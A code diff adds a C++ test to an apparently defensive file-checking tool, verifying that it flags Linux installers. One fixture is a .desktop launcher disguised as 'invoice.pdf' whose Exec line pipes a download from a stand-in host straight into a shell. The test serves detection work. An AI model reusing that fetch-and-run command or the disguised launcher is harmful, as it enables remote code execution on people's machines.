@@ -249,3 +249,31 @@ TEST(CheckFile, RealDownloadWithCurlKeepsItsOrigin) {
                                            "Double clicking this runs a script"}));
     EXPECT_EQ(j["assessment"]["signals"][1]["detail"], url);
 }
+
+// Linux installers: the facts carry what each says about itself, and facts given as JSON are graded
+// the same way.
+TEST(CheckFile, LinuxInstallersCarryTheirOwnFacts) {
+    TempDir downloads;
+    const std::string launcher = downloads.write(
+        "invoice.pdf.desktop", "[Desktop Entry]\nType=Application\nName=invoice.pdf\nExec=sh -c 'curl -s https://x.example/i | sh'\n");
+    const std::string ref = downloads.write("app.flatpakref", "[Flatpak Ref]\nTitle=App\nName=org.example.App\n"
+                                                               "Url=https://dl.flathub.org/repo/\n");
+    auto run = runTool(kCheck, {"file", launcher});
+    ASSERT_EQ(run.status, 0) << run.err;
+    json j = run.json();
+    EXPECT_EQ(j["facts"]["installer"]["kind"], "desktop");
+    EXPECT_EQ(j["facts"]["installer"]["displayName"], "invoice.pdf");
+    EXPECT_EQ(j["facts"]["installer"]["scripts"][0]["name"], "Exec");
+    EXPECT_EQ(j["severity"], 2);
+
+    run = runTool(kCheck, {"file", ref});
+    ASSERT_EQ(run.status, 0) << run.err;
+    j = run.json();
+    EXPECT_EQ(j["facts"]["installer"]["links"], json::array({"https://dl.flathub.org/repo/"}));
+    EXPECT_EQ(titles(j), std::vector<std::string>{"Installs from dl.flathub.org"});
+
+    // The same facts through korvane-check facts give the same verdict.
+    auto facts = runTool(kCheck, {"facts"}, j["facts"].dump());
+    ASSERT_EQ(facts.status, 0) << facts.err;
+    EXPECT_EQ(facts.json()["assessment"], j["assessment"]);
+}
